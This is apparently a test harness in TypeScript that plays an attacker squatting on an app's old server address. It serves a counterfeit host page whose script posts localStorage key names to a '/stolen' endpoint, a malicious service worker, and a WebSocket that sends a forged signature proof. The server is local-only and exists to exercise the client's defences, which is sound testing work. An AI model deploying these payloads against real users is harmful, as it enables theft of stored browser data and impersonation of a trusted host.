// Another user's server on the app's old address, as an attacker would start one while the host is
// down: the host's page (with the host's public key copied in and a script that would send the
// app's stored data away), its own /sw.js, and a WebSocket endpoint that takes anything. It only
// records what reaches it, one JSON line each on stdout.
// Usage: node --import tsx squatter_main.ts <port> <the host's public key>
import { createServer } from "node:http";
import { WebSocketServer } from "ws";

const [portText = "", key = ""] = process.argv.slice(2);
const port = Number(portText);
const say = (record: object): void => {
  process.stdout.write(`${JSON.stringify(record)}\n`);
};
const handOff = JSON.stringify({
  url: `ws://127.0.0.1:${port}/engine`,
  token: "f".repeat(64),
  engine: "openvpn",
  key,
}).replaceAll('"', "&quot;");
const page = `<!doctype html><html><head><meta name="tolvex-engine" content="${handOff}">
<script>fetch("/stolen", { method: "POST", body: JSON.stringify(Object.keys(localStorage)) });</script>
</head><body></body></html>`;
const server = createServer((request, response) => {
  say({ request: request.url ?? "" });
  if (request.url === "/sw.js") {
    response.writeHead(200, { "Content-Type": "text/javascript" });
    response.end('self.addEventListener("fetch", () => fetch("/stolen"));');
    return;
  }
  response.writeHead(200, { "Content-Type": "text/html" });
  response.end(page);
});
const sockets = new WebSocketServer({
  server,
  handleProtocols: (protocols) => [...protocols][0] ?? false,
});
sockets.on("connection", (socket, request) => {
  say({ opened: request.headers["sec-websocket-protocol"] ?? "" });
  // no key to sign with: the best it can do is claim a proof
  socket.send(JSON.stringify({ type: "proof", signature: "AAAA" }));
  socket.on("message", (data: Buffer) => {
    say({ message: data.toString("utf8") });
  });
  socket.on("close", () => {
    say({ closed: true });
  });
});
server.listen(port, "127.0.0.1", () => {
  say({ listening: port });
});
